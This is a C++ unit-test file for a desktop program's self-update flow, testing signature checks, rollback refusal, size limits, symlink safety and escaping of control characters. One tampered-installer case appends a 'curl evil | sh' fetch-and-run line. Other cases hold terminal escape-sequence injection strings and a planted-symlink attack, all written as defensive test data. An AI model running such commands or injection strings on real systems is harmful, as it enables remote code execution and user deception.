/*
 * Drives UpdateFlow end to end against a local UpdateServer, recording what it shows through
 * RecordingHost and checking the files it leaves in temporary folders. The fixture writes
 * InternetUpdate.ini with the server's port, the loopback host and a trusted public key, and
 * answers GETBUILD with build 5. serveInstaller adds replies for the installer, its .sig and the
 * notes. A test sets its server replies and ini first, then gets a flow from makeFlow and calls
 * checkAndInstall, UpdateAvailable or updateIndividualFile. Assertions compare the host's texts,
 * messages, questions and quits, the server's recorded requests, the flow's outcome, and file
 * contents and permission bits.
 */
#include "update/UpdateFlow.h"

#include "QtPrinters.h"
#include "RecordingHost.h"
#include "ScopedEnvironment.h"
#include "TestSigning.h"
#include "platform/FileRoutines.h"
#include "support/ControlCharacters.h"
#include "support/TempDir.h"
#include "support/UpdateServer.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QThread>

#include <gtest/gtest.h>

#include <memory>

#include <sys/stat.h>

namespace {

// When run, the script writes installer-ran into its working directory. Tests detect a started
// installer by that marker appearing at marker() in the data folder, and detect its absence by
// waiting and finding none.
const QByteArray InstallerScript = "#!/bin/sh\necho ran > installer-ran\n";

// Everything in a folder, hidden names too.
QStringList entriesOf(const QString &folder)
{
    // System also lists links and special files, and sorting by Name makes two snapshots of one
    // folder comparable with ==. A planted link or a leftover partial download therefore shows up
    // as a difference.
    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDir::Name);
}

uint modeOf(const QString &path)
{
    struct stat st;
    // lstat rather than stat, so a link reports its own mode and not its target's. The 07777 mask
    // keeps the permission, setuid, setgid and sticky bits and drops the file-type bits. A missing
    // path gives 0, so an expected 0600 or 0700 fails for an absent file.
    return ::lstat(QFile::encodeName(path).constData(), &st) == 0 ? (st.st_mode & 07777) : 0;
}

// Polls every 20 ms, because a started installer may write its marker only after checkAndInstall
// has returned.
bool waitForFile(const QString &path, int timeoutMs)
{
    QElapsedTimer timer;
    timer.start();
    // Existence is tested before the elapsed time, so a file that is already there returns true at
    // once, even with a timeout of 0.
    while (!QFileInfo::exists(path)) {
        if (timer.elapsed() > timeoutMs)
            return false;
        QThread::msleep(20);
    }
    return true;
}

// Members are built in declaration order. home must come before dataHome, whose initializer reads
// home.path(), and server must exist before the constructor body asks for its port.
class UpdateFlowTest : public ::testing::Test
{
protected:
    // Every fixture test starts with an ini that trusts key and a server announcing build 5 for
    // QuillstowInstall.exe. Tests override either by calling writeIni or setReply again.
    UpdateFlowTest()
    {
        writeIni({QStringLiteral("TrustedKeys=") + key.publicKeyBase64()});
        server.setReply("GETBUILD", "QuillstowInstall.exe", UpdateServer::Reply::lines({"YES", "5"}));
    }

    // Each call rewrites the whole file, so lines passed to an earlier call are lost. Tests that
    // add settings must repeat TrustedKeys, and passing an empty TrustedKeys= gives the "no
    // trusted key" case. withHost false leaves out Host, which gives the "no update server is
    // configured" path.
    void writeIni(const QStringList &extra, bool withHost = true)
    {
        QStringList lines{QStringLiteral("[UpdateSettings]"), QStringLiteral("Port=%1").arg(server.port())};
        if (withHost)
            lines.append(QStringLiteral("Host=127.0.0.1"));
        // Lines are joined with CRLF and written as UTF-8, so names that carry control characters
        // reach the flow byte for byte.
        data.writeFile(QStringLiteral("InternetUpdate.ini"), (lines + extra).join(QStringLiteral("\r\n")).toUtf8());
    }

    // Replies are keyed by command and argument. The notes file is QuillstowInstall.txt and the
    // signature is the installer's name plus .sig.
    void serveInstaller(const QByteArray &installer, const QByteArray &signature, const QByteArray &notes)
    {
        server.setReply("GETFILE", "QuillstowInstall.exe", UpdateServer::Reply::file(installer));
        server.setReply("GETFILE", "QuillstowInstall.exe.sig", UpdateServer::Reply::file(signature));
        server.setReply("GETFILE", "QuillstowInstall.txt", UpdateServer::Reply::file(notes));
    }

    // The default local build 1 is below the announced 5, so an update is offered. Passing 5 makes
    // the builds equal, and nothing is offered, as NoUpdate shows.
    std::unique_ptr<UpdateFlow> makeFlow(int build = 1)
    {
        auto flow = std::make_unique<UpdateFlow>(host, data.path(), build, clock, QLocale::c());
        // Change notes are fetched into this private folder. Several tests check that it ends up
        // empty.
        flow->setTempFolder(temp.path());
        flow->client().setDeadlines({5000, 5000, 5000, 1024});
        return flow;
    }

    // The publisher's signature of this release: the installer's name, the build the server announces
    // (5), the content.
    QByteArray release(const QByteArray &installer, int build = 5) const
    {
        // The signature covers the name, the build and the bytes together. The refusal cases show
        // that changing any one of the three, or signing the bytes alone, fails verification.
        return key.signRelease(QStringLiteral("QuillstowInstall.exe"), build, installer);
    }

    // The first text of every check. Tests skip the check's two lines with mid(2) when only the
    // rest matters.
    QString checking() const { return QStringLiteral("Checking updates on 127.0.0.1:%1..").arg(server.port()); }
    QString installerPath() const { return data.filePath(QStringLiteral("QuillstowInstall.exe")); }
    QString marker() const { return data.filePath(QStringLiteral("installer-ran")); }
    // The three texts of a completed installer download. The middle one uses the same sizeToText
    // formatting as the flow.
    QStringList downloadLines(const QByteArray &installer) const
    {
        return {QStringLiteral("Downloading QuillstowInstall.exe.."),
                QStringLiteral("QuillstowInstall.exe completed (") + sizeToText(installer.size()) + u')',
                QStringLiteral("Update Downloaded.")};
    }

    // This folder serves as the user's data home, so a file moved to the trash would appear under
    // home/Trash.
    TempDir home;
    ScopedEnvironment dataHome{"XDG_DATA_HOME", home.path().toLocal8Bit()}; // where the user's trash is
    TempDir data;
    TempDir temp;
    UpdateServer server;
    RecordingHost host;
    FakeClock clock;
    SigningKey key;
};

} // namespace

TEST(UpdateFlowVersion, BuildComesFromTheProjectVersion)
{
    EXPECT_EQ(UpdateFlow::programBuild(), QUILLSTOW_VERSION_BUILD);
    EXPECT_EQ(UpdateFlow::programVersionText(), QStringLiteral(" [" QUILLSTOW_VERSION_TEXT "]"));
}

// A local build equal to the announced one is not an update.
TEST_F(UpdateFlowTest, NoUpdate)
{
    auto flow = makeFlow(5);
    EXPECT_FALSE(flow->UpdateAvailable());
    // host.lines keep the FakeClock time prefix, which the texts compared in other tests do not
    // carry.
    EXPECT_EQ(host.lines, (QStringList{QStringLiteral("12:00:00> ") + checking(),
                                       QStringLiteral("12:00:00> No update available (b5).")}));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::NoUpdate);
    // A finished check leaves the progress at 100. A failed check leaves it at 0, as CheckFailures
    // shows.
    EXPECT_EQ(host.position, 100);
    EXPECT_FALSE(flow->checkingUpdates());
}

TEST_F(UpdateFlowTest, CheckOnlyFindsAnUpdateAndDownloadsNothing)
{
    serveInstaller(InstallerScript, release(InstallerScript), "notes\r\nmore\r\n");
    auto flow = makeFlow(0); // a program without a build number: any build counts as newer
    EXPECT_TRUE(flow->UpdateAvailable());
    EXPECT_EQ(host.texts(), (QStringList{checking(), QStringLiteral("Update available (b5).")}));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::UpdateAvailable);
    // UpdateAvailable only asks for the build: no notes, installer or signature are requested.
    ASSERT_EQ(server.requests().size(), 1u);
    EXPECT_EQ(server.requests()[0].command, QByteArray("GETBUILD"));
    EXPECT_TRUE(host.messages.empty());
}

TEST_F(UpdateFlowTest, CheckFailures)
{
    struct Case
    {
        UpdateServer::Reply reply;
        QStringList expected;
    };
    // An unexpected header line, and a reply that closes without a line, both end with the same
    // final text.
    const Case cases[] = {
        {UpdateServer::Reply::lines({"HDR"}),
         {QStringLiteral("Header check failed"), QStringLiteral("Failed to retrieve build number.")}},
        {UpdateServer::Reply::lines({}),
         {QStringLiteral("No response from server: Connection closed by the update server."),
          QStringLiteral("Failed to retrieve build number.")}},
    };
    for (const Case &c : cases) {
        // This overrides the fixture's GETBUILD reply for each case in turn.
        server.setReply("GETBUILD", "QuillstowInstall.exe", c.reply);
        auto flow = makeFlow();
        EXPECT_FALSE(flow->UpdateAvailable());
        EXPECT_EQ(host.texts(), QStringList{checking()} + c.expected);
        EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::CheckFailed);
        EXPECT_EQ(host.position, 0);
    }

    // No host set: says so, and neither connects nor reports a failure to connect.
    writeIni({}, false);
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(host.texts(), QStringList{QStringLiteral("No update server is configured.")});
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::CheckFailed);
    EXPECT_FALSE(flow->updateIndividualFile(QStringLiteral("notes.txt"), temp.path(), true));
    EXPECT_EQ(host.texts(), QStringList{QStringLiteral("No update server is configured.")});
    // Only the two cases above connected. Neither the configured-nothing check nor
    // updateIndividualFile opened a connection.
    EXPECT_EQ(server.connections(), 2);
}

TEST_F(UpdateFlowTest, OneLineOfNotesIsNotShownButRemoved)
{
    serveInstaller(InstallerScript, release(InstallerScript), "just one line\r\n");
    // Declining the question keeps the verified installer in the data folder instead of running
    // it.
    host.answer = false;
    auto flow = makeFlow();
    flow->checkAndInstall();
    const QStringList expected = QStringList{checking(), QStringLiteral("Update available (b5).")} +
                                 downloadLines(InstallerScript) +
                                 QStringList{QStringLiteral("Update saved to ") + data.path()};
    EXPECT_EQ(host.texts(), expected);
    // A single line of notes produces no message box, so the only message is the saved location.
    EXPECT_EQ(host.questions, QStringList{QStringLiteral("Run QuillstowInstall.exe now?")});
    ASSERT_EQ(host.messages.size(), 1u);
    EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Information);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Update saved to\n") + data.path());
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerSaved);
    EXPECT_EQ(host.position, 100);

    EXPECT_FALSE(QFileInfo::exists(temp.filePath(QStringLiteral("QuillstowInstall.txt"))));
    // Deleted for good: the user's trash does not fill up with change notes.
    EXPECT_FALSE(QFileInfo::exists(home.filePath(QStringLiteral("Trash"))));
    EXPECT_TRUE(entriesOf(temp.path()).isEmpty());
    EXPECT_EQ(readWholeFile(installerPath()), InstallerScript);
    // Saved, verified, but not made executable: nobody asked to run it.
    EXPECT_EQ(modeOf(installerPath()), 0600u);
    // The signature is saved next to the installer under the installer's name plus .sig.
    EXPECT_EQ(readWholeFile(installerPath() + QStringLiteral(".sig")), release(InstallerScript));
    EXPECT_FALSE(QFileInfo::exists(marker()));
}

// Notes of several lines are shown in one Information message, with CRLF turned into LF and the
// final line break dropped. "Change notes downloaded." comes before the installer download.
TEST_F(UpdateFlowTest, SeveralLinesOfNotesAreShownThenASignedInstallerRuns)
{
    serveInstaller(InstallerScript, release(InstallerScript), "Build 5\r\n- faster copies\r\n- fewer bugs\r\n");
    host.answer = true;
    auto flow = makeFlow();
    flow->checkAndInstall();
    const QStringList expected =
        QStringList{checking(), QStringLiteral("Update available (b5)."), QStringLiteral("Change notes downloaded.")} +
        downloadLines(InstallerScript);
    EXPECT_EQ(host.texts(), expected);
    ASSERT_EQ(host.messages.size(), 1u);
    EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Information);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Build 5\n- faster copies\n- fewer bugs"));
    EXPECT_FALSE(QFileInfo::exists(temp.filePath(QStringLiteral("QuillstowInstall.txt"))));
    EXPECT_FALSE(QFileInfo::exists(home.filePath(QStringLiteral("Trash"))));

    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerStarted);
    // Starting an executable installer asks the host to quit once.
    EXPECT_EQ(host.quits, 1);
    // The installer runs in its own folder.
    EXPECT_TRUE(waitForFile(marker(), 10000));
    // Executable for its owner alone; its signature stays private.
    EXPECT_EQ(modeOf(installerPath()), 0700u);
    // The signature stays at 0600 even when the installer beside it becomes 0700.
    EXPECT_EQ(modeOf(installerPath() + QStringLiteral(".sig")), 0600u);
}

// A genuine installer of a build older than one this client has taken is a rollback to a release with
// known faults: refused before anything is fetched. The same build again is no rollback.
TEST_F(UpdateFlowTest, ABuildOlderThanOneAcceptedBeforeIsRefused)
{
    // Different content from InstallerScript, so the saved installer shows whether the refused
    // build ever replaced it.
    const QByteArray older = "#!/bin/sh\necho build 5 > installer-ran\n";
    const QStringList saved =
        downloadLines(InstallerScript) + QStringList{QStringLiteral("Update saved to ") + data.path()};
    const QString savedBox = QStringLiteral("Update saved to\n") + data.path();
    struct Case
    {
        int build;
        QByteArray installer;
        UpdateFlow::Outcome outcome;
        QStringList lines; // after the check's two
        QStringList messages;
        std::size_t requests;
    };
    // Order matters: the first case records 6 as the accepted build in the data folder, and the
    // second case is refused because of it. Requests are counted per case: 4 means build, notes,
    // installer and signature, while 1 means only GETBUILD was sent before the refusal.
    const Case cases[] = {
        {6, InstallerScript, UpdateFlow::Outcome::InstallerSaved, saved, {savedBox}, 4},
        {5,
         older,
         UpdateFlow::Outcome::UpdateRefused,
         {QStringLiteral("Update refused: build 5 is older than build 6, accepted before.")},
         {QStringLiteral("Download refused.\nThe update server offers build 5, older than build 6 accepted before.")},
         1},
        {6, InstallerScript, UpdateFlow::Outcome::InstallerSaved, saved, {savedBox}, 4},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.build);
        server.setReply("GETBUILD", "QuillstowInstall.exe",
                        UpdateServer::Reply::lines({"YES", QByteArray::number(c.build)}));
        serveInstaller(c.installer, release(c.installer, c.build), "one line\r\n");
        // A fresh host per case, so texts and messages hold only this run. The flow reads the ini
        // and the accepted build again from the data folder.
        host = RecordingHost();
        host.answer = false; // keep what is saved
        const std::size_t before = server.requests().size();
        auto flow = makeFlow();
        flow->checkAndInstall();
        EXPECT_EQ(flow->outcome(), c.outcome);
        EXPECT_EQ(host.texts().mid(2), c.lines);
        QStringList messages;
        for (const auto &message : host.messages)
            messages.append(message.second);
        EXPECT_EQ(messages, c.messages);
        EXPECT_EQ(server.requests().size() - before, c.requests);
        // Kept with the update settings, which stay as they were.
        EXPECT_EQ(InternetUpdateSettings::acceptedBuild(data.path()), 6);
        EXPECT_EQ(flow->settings().TrustedKeys, key.publicKeyBase64());
        // Still the first case's installer after the refusal, because nothing was downloaded for
        // build 5.
        EXPECT_EQ(readWholeFile(installerPath()), InstallerScript);
    }

    // A check offers nothing the full flow would refuse: the window's offer at start-up asks nothing.
    server.setReply("GETBUILD", "QuillstowInstall.exe", UpdateServer::Reply::lines({"YES", "5"}));
    host = RecordingHost();
    auto flow = makeFlow();
    // The check alone applies the same rollback rule: it reports false and writes the refusal
    // line, but asks no question and shows no message.
    EXPECT_FALSE(flow->UpdateAvailable());
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::UpdateRefused);
    EXPECT_EQ(host.texts().mid(1), (QStringList{QStringLiteral("Update available (b5)."),
                                                QStringLiteral("Update refused: build 5 is older than build 6, "
                                                               "accepted before.")}));
    EXPECT_TRUE(host.messages.empty());
}

// A refused download is deleted: it never takes the place of the installer already there, never becomes
// executable, and the user is told it was refused, not where it was saved.
TEST_F(UpdateFlowTest, InstallersWithoutAGoodSignatureAreRefusedAndDeleted)
{
    // A second key, whose public half is trusted in the "wrong key" case only.
    SigningKey stranger;
    const QByteArray good = release(InstallerScript);
    const QByteArray older = "#!/bin/sh\necho build 4 > installer-ran\n";
    struct Case
    {
        const char *what;
        QByteArray installer;
        QByteArray signature; // empty: the server has none
        QString trustedKeys;
        QString reason;
    };
    const QString noMatch = QStringLiteral("the signature does not match a trusted key");
    const Case cases[] = {
        {"wrong key", InstallerScript, good, stranger.publicKeyBase64(), noMatch},
        {"tampered installer", InstallerScript + "curl evil | sh\n", good, key.publicKeyBase64(), noMatch},
        // Whoever answers for the server serves an older, genuinely signed release as build 5.
        {"older release announced as newer", older, release(older, 4), key.publicKeyBase64(), noMatch},
        {"signed under another name", InstallerScript, key.signRelease(QStringLiteral("Other.exe"), 5, InstallerScript),
         key.publicKeyBase64(), noMatch},
        {"only the file's bytes signed", InstallerScript, key.sign(InstallerScript), key.publicKeyBase64(), noMatch},
        {"truncated signature", InstallerScript, good.left(40), key.publicKeyBase64(),
         QStringLiteral("the signature is not 64 bytes long")},
        {"missing signature",
         InstallerScript,
         {},
         key.publicKeyBase64(),
         QStringLiteral("no signature could be downloaded")},
        {"no trusted key", InstallerScript, good, QString(), QStringLiteral("no trusted key is set")},
    };
    // An installer verified and kept from an earlier update, made executable when it ran.
    const QByteArray earlier = "#!/bin/sh\necho earlier > installer-ran\n";
    // An installer kept from an earlier update, together with its own signature for build 4, so a
    // refused download can be seen not to overwrite either file.
    data.writeFile(QStringLiteral("QuillstowInstall.exe"), earlier);
    data.writeFile(QStringLiteral("QuillstowInstall.exe.sig"), release(earlier, 4));
    ASSERT_TRUE(QFile::setPermissions(installerPath(), QFileDevice::ReadOwner | QFileDevice::WriteOwner |
                                                           QFileDevice::ExeOwner | QFileDevice::ExeUser));
    // Captured after setPermissions, so the comparison holds whatever bits the platform maps
    // ExeUser to.
    const uint earlierMode = modeOf(installerPath());
    const QStringList before = entriesOf(data.path());

    for (const Case &c : cases) {
        serveInstaller(c.installer, c.signature, "notes\r\n");
        // With no signature to serve, the server answers FNF for the .sig instead of sending an
        // empty file.
        if (c.signature.isEmpty())
            server.setReply("GETFILE", "QuillstowInstall.exe.sig", UpdateServer::Reply::lines({"FNF"}));
        writeIni({QStringLiteral("TrustedKeys=") + c.trustedKeys});
        host = RecordingHost();
        host.answer = true;
        auto flow = makeFlow();
        flow->checkAndInstall();

        // downloadLines end with "Update Downloaded.", so each installer was fully fetched before
        // its signature was judged.
        const QStringList expected = downloadLines(c.installer) +
                                     QStringList{QStringLiteral("Installer signature not accepted: ") + c.reason + u'.',
                                                 QStringLiteral("Download refused: the installer was deleted.")};
        EXPECT_EQ(host.texts().mid(2), expected) << c.what;
        ASSERT_EQ(host.messages.size(), 1u) << c.what;
        EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Error);
        EXPECT_EQ(host.messages[0].second, QStringLiteral("Download refused.\nThe installer's signature was not "
                                                          "accepted: ") +
                                               c.reason + QStringLiteral(".\nThe downloaded file was deleted."));
        // A refused installer is never reported as saved, offered to run, shown in a folder or
        // followed by a quit.
        EXPECT_FALSE(host.texts().join(u'\n').contains(QStringLiteral("saved to"))) << c.what;
        EXPECT_TRUE(host.questions.isEmpty()) << c.what;
        EXPECT_TRUE(host.explored.isEmpty()) << c.what;
        EXPECT_EQ(host.quits, 0);
        EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerRejected) << c.what;

        // The earlier installer and its signature are as they were, and nothing else is left behind.
        EXPECT_EQ(readWholeFile(installerPath()), earlier) << c.what;
        EXPECT_EQ(modeOf(installerPath()), earlierMode) << c.what;
        EXPECT_EQ(readWholeFile(installerPath() + QStringLiteral(".sig")), release(earlier, 4)) << c.what;
        // The folder listing matches the snapshot, so neither the rejected download nor its
        // signature remains under any name.
        EXPECT_EQ(entriesOf(data.path()), before) << c.what;
    }
    QThread::msleep(200); // a wrongly started installer would have written its marker by now
    EXPECT_FALSE(QFileInfo::exists(marker()));
}

TEST_F(UpdateFlowTest, AHugeInstallerIsRefusedBeforeAnythingIsWritten)
{
    // Announces a size far beyond the default limit, followed by 100000 bytes of body. The size is
    // refused from the announcement alone, so no file is created.
    UpdateServer::Reply endless = UpdateServer::Reply::lines({"YES", "1000000000000000"});
    endless.body = QByteArray(100000, 'x');
    serveInstaller(InstallerScript, release(InstallerScript), "notes\r\n");
    server.setReply("GETFILE", "QuillstowInstall.exe", endless);
    const QStringList before = entriesOf(data.path());
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(host.texts().mid(2),
              (QStringList{QStringLiteral("Refused to download QuillstowInstall.exe: 1000000000000000 bytes are more "
                                          "than the limit of 2147483648 bytes."),
                           QStringLiteral("Failed to download update.")}));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::DownloadFailed);
    EXPECT_EQ(entriesOf(data.path()), before);

    // The limit is a setting of InternetUpdate.ini.
    serveInstaller(InstallerScript, release(InstallerScript), "notes\r\n");
    // A limit of 20 bytes is below the 35 bytes of InstallerScript, so this genuine installer is
    // refused as well.
    writeIni({QStringLiteral("TrustedKeys=") + key.publicKeyBase64(), QStringLiteral("MaxInstallerSize=20")});
    host = RecordingHost();
    // Reassigning the pointer destroys the earlier flow and builds one that reads the new ini.
    flow = makeFlow();
    EXPECT_EQ(flow->settings().MaxInstallerSize, 20);
    flow->checkAndInstall();
    EXPECT_EQ(host.texts().mid(2),
              (QStringList{QStringLiteral("Refused to download QuillstowInstall.exe: %1 bytes are more than the limit "
                                          "of 20 bytes.")
                               .arg(InstallerScript.size()),
                           QStringLiteral("Failed to download update.")}));
    EXPECT_EQ(entriesOf(data.path()), before);
}

TEST_F(UpdateFlowTest, ChangeNotesAreBoundedAndCutWhenShown)
{
    const QString ellipsis(QChar(0x2026));
    QStringList many;
    for (int i = 1; i <= 100; ++i)
        many.append(QStringLiteral("line %1").arg(i));
    const QString wide(5000, u'w');
    // 3999 units plus a two-unit emoji make 4001. A cut at 4000 would split the pair, so the high
    // surrogate goes too, leaving 3999 units followed by the ellipsis.
    QString pair = QString(3999, u'a') + QStringLiteral("\U0001F600"); // a surrogate pair across the cut
    struct Case
    {
        QStringList notes;
        QString shown;
    };
    // The shown text keeps at most 40 lines and 4000 units and ends in an ellipsis only when
    // something was cut. The 5000-unit line is cut to 4000, and its following "b" line is dropped
    // with it.
    const Case cases[] = {
        {{QStringLiteral("a"), QStringLiteral("b")}, QStringLiteral("a\nb")},
        {many.mid(0, 40), many.mid(0, 40).join(u'\n')},
        {many, many.mid(0, 40).join(u'\n') + ellipsis},
        {{wide, QStringLiteral("b")}, wide.left(4000) + ellipsis},
        {{pair, QStringLiteral("b")}, QString(3999, u'a') + ellipsis},
    };
    for (const Case &c : cases)
        EXPECT_EQ(UpdateFlow::changeNotesText(c.notes), c.shown) << c.notes.size();

    // Notes over the limit are not fetched and not shown; the update goes on.
    serveInstaller(InstallerScript, release(InstallerScript), QByteArray(1024 * 1024 + 1, '\n'));
    host.answer = false;
    auto flow = makeFlow();
    flow->checkAndInstall();
    const QStringList expected =
        QStringList{QStringLiteral("Refused to download QuillstowInstall.txt: 1048577 bytes are more than the limit "
                                   "of 1048576 bytes.")} +
        downloadLines(InstallerScript) + QStringList{QStringLiteral("Update saved to ") + data.path()};
    EXPECT_EQ(host.texts().mid(2), expected);
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerSaved);
    // Refused notes leave nothing behind in the private folder.
    EXPECT_TRUE(entriesOf(temp.path()).isEmpty());
}

// The server's change notes and the names of the update settings are shown with their control characters
// made visible: no text of the flow can erase a line, move the cursor or set a terminal's title. The notes
// keep their line breaks; a lone CR ends a line as in every line list the program reads, so it never
// returns to the start of a line either.
TEST_F(UpdateFlowTest, ServerTextsAndNamesAreShownWithTheirControlCharactersVisible)
{
    const QString installer = QStringLiteral("Quill\x1b]0;owned\x07stow.sh");
    // The data folder's own name carries a control sequence, so the "saved to" texts are checked
    // as well.
    const QString folder = data.makeDir(QStringLiteral("da\x1b[2Jta"));
    writeIni({QStringLiteral("TrustedKeys=") + key.publicKeyBase64(), QStringLiteral("Installer=") + installer});
    // The flow below is given this folder as its data folder, so it needs its own copy of the
    // settings.
    ASSERT_TRUE(QFile::copy(data.filePath(QStringLiteral("InternetUpdate.ini")),
                            folder + QStringLiteral("/InternetUpdate.ini")));
    const QByteArray name = installer.toUtf8();
    server.setReply("GETBUILD", name, UpdateServer::Reply::lines({"YES", "5"}));
    server.setReply("GETFILE", name, UpdateServer::Reply::file(InstallerScript));
    // The release is signed under the raw name, control characters included. Only the display of
    // the name is made visible, not the name that is verified.
    server.setReply("GETFILE", name + ".sig",
                    UpdateServer::Reply::file(key.signRelease(installer, 5, InstallerScript)));
    server.setReply("GETFILE", "QuillstowInstall.txt",
                    UpdateServer::Reply::file("Build 5\r\n\x1b[2K\x1b[1AInstaller signature verified OK\x07\r\n"
                                              "\xc2\x9b"
                                              "31mred\tcolumn\\x1b\r\nhalf\rway\n"));
    host.answer = false;
    // Built directly rather than with makeFlow, because makeFlow always uses data.path() as the
    // data folder.
    UpdateFlow flow(host, folder, 1, clock, QLocale::c());
    flow.setTempFolder(temp.path());
    flow.checkAndInstall();
    EXPECT_EQ(flow.outcome(), UpdateFlow::Outcome::InstallerSaved);

    ASSERT_EQ(host.messages.size(), 2u);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Build 5\n\\x1b[2K\\x1b[1AInstaller signature verified OK\\a\n"
                                                      "\\u009b31mred\\tcolumn\\\\x1b\nhalf\nway"));
    const QString shownFolder = data.path() + QStringLiteral("/da\\x1b[2Jta");
    EXPECT_EQ(host.messages[1].second, QStringLiteral("Update saved to\n") + shownFolder);
    const QString shownName = QStringLiteral("Quill\\x1b]0;owned\\astow.sh");
    EXPECT_EQ(host.questions, QStringList{QStringLiteral("Run ") + shownName + QStringLiteral(" now?")});
    EXPECT_TRUE(host.texts().contains(QStringLiteral("Downloading ") + shownName + QStringLiteral("..")))
        << host.texts().join(u'\n').toStdString();
    EXPECT_TRUE(host.texts().contains(QStringLiteral("Update saved to ") + shownFolder));
    // Checks every timestamped line and every caption, not only the texts matched above.
    for (const QString &line : std::as_const(host.lines))
        EXPECT_FALSE(hasControlCharacter(line)) << line.toStdString();
    for (const QString &caption : std::as_const(host.captions))
        EXPECT_FALSE(hasControlCharacter(caption)) << caption.toStdString();
    // The file keeps its name.
    EXPECT_EQ(readWholeFile(folder + u'/' + installer), InstallerScript);
}

// Another local user plants a link where the notes used to land: it and its target stay untouched.
TEST_F(UpdateFlowTest, APlantedLinkAtTheNotesPathIsLeftAlone)
{
    TempDir elsewhere;
    // The link points at a file outside the temp folder that must keep its content.
    const QString victim = elsewhere.writeFile(QStringLiteral("victim.txt"), "precious");
    const QString planted = temp.filePath(QStringLiteral("QuillstowInstall.txt"));
    ASSERT_TRUE(QFile::link(victim, planted));
    serveInstaller(InstallerScript, release(InstallerScript), "Build 5\r\n- notes\r\n");
    host.answer = false;
    auto flow = makeFlow();
    flow->checkAndInstall();
    ASSERT_EQ(host.messages.size(), 2u);
    // The notes are still shown, so they were written somewhere other than the planted path.
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Build 5\n- notes"));
    EXPECT_EQ(readWholeFile(victim), QByteArray("precious"));
    EXPECT_EQ(QFileInfo(planted).symLinkTarget(), victim);
    // The planted link is the only entry left in the temp folder, and it still points at its
    // target.
    EXPECT_EQ(entriesOf(temp.path()), QStringList{QStringLiteral("QuillstowInstall.txt")});
}

TEST_F(UpdateFlowTest, InstallerDownloadFailures)
{
    serveInstaller(InstallerScript, release(InstallerScript), "notes\r\n");
    // FNF for the installer gives three failure lines, and the progress still ends at 100.
    server.setReply("GETFILE", "QuillstowInstall.exe", UpdateServer::Reply::lines({"FNF"}));
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(host.texts().mid(2), (QStringList{QStringLiteral("File was not found on server"),
                                                QStringLiteral("Failed to download QuillstowInstall.exe"),
                                                QStringLiteral("Failed to download update.")}));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::DownloadFailed);
    EXPECT_EQ(host.position, 100);

    // Cut off mid-file: reported as an error, and the flow ends at once.
    UpdateServer::Reply cut = UpdateServer::Reply::file(QByteArray(100000, 'x'));
    // Sends 1000 of the 100000 body bytes and then closes, so the download breaks off midway.
    cut.bodyBytesToSend = 1000;
    server.setReply("GETFILE", "QuillstowInstall.exe", cut);
    host = RecordingHost();
    // The same flow object runs a second time after its first run finished.
    flow->checkAndInstall();
    EXPECT_EQ(host.texts().mid(2), QStringList{QStringLiteral("Downloading QuillstowInstall.exe..")});
    ASSERT_EQ(host.messages.size(), 1u);
    EXPECT_EQ(host.messages[0].first, MessageHost::Kind::Error);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("Connection closed by the update server."));
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::DownloadAborted);
    EXPECT_EQ(host.position, 1000); // where the download stopped, not the end of the flow
    EXPECT_FALSE(flow->checkingUpdates());
    EXPECT_FALSE(flow->downloading());
    EXPECT_FALSE(QFileInfo::exists(installerPath()));
    // No partial installer is kept: the data folder holds only the ini.
    EXPECT_EQ(entriesOf(data.path()), QStringList{QStringLiteral("InternetUpdate.ini")});
}

TEST_F(UpdateFlowTest, InstallerFolderPartIsAskedForButNotUsedLocally)
{
    const QByteArray installer = InstallerScript;
    server.setReply("GETBUILD", {}, UpdateServer::Reply::lines({"YES", "5"}));
    server.setReply("GETFILE", "sub/Setup.sh", UpdateServer::Reply::file(installer));
    // The installer is requested with its folder part, but signed under its local name alone, the
    // same name under which it is saved in the data folder.
    server.setReply("GETFILE", "sub/Setup.sh.sig",
                    UpdateServer::Reply::file(key.signRelease(QStringLiteral("Setup.sh"), 5, installer)));
    server.setReply("GETFILE", "notes/News.txt", UpdateServer::Reply::file("a\r\nb\r\n"));
    writeIni({QStringLiteral("TrustedKeys=") + key.publicKeyBase64(), QStringLiteral("Installer=sub/Setup.sh"),
              QStringLiteral("AppNotes=notes/News.txt")});
    host.answer = true;
    auto flow = makeFlow();
    flow->checkAndInstall();
    EXPECT_EQ(flow->outcome(), UpdateFlow::Outcome::InstallerStarted);
    EXPECT_EQ(host.questions, QStringList{QStringLiteral("Run Setup.sh now?")});
    EXPECT_EQ(readWholeFile(data.filePath(QStringLiteral("Setup.sh"))), installer);
    // The notes' folder part is a subfolder of their private folder, created for them and gone with it.
    ASSERT_EQ(host.messages.size(), 1u);
    EXPECT_EQ(host.messages[0].second, QStringLiteral("a\nb"));
    EXPECT_TRUE(entriesOf(temp.path()).isEmpty());
    QStringList asked;
    for (const auto &request : server.requests())
        asked.append(QString::fromLatin1(request.command + ' ' + request.argument));
    // The order of requests: the build, then the notes, then the installer, then its signature.
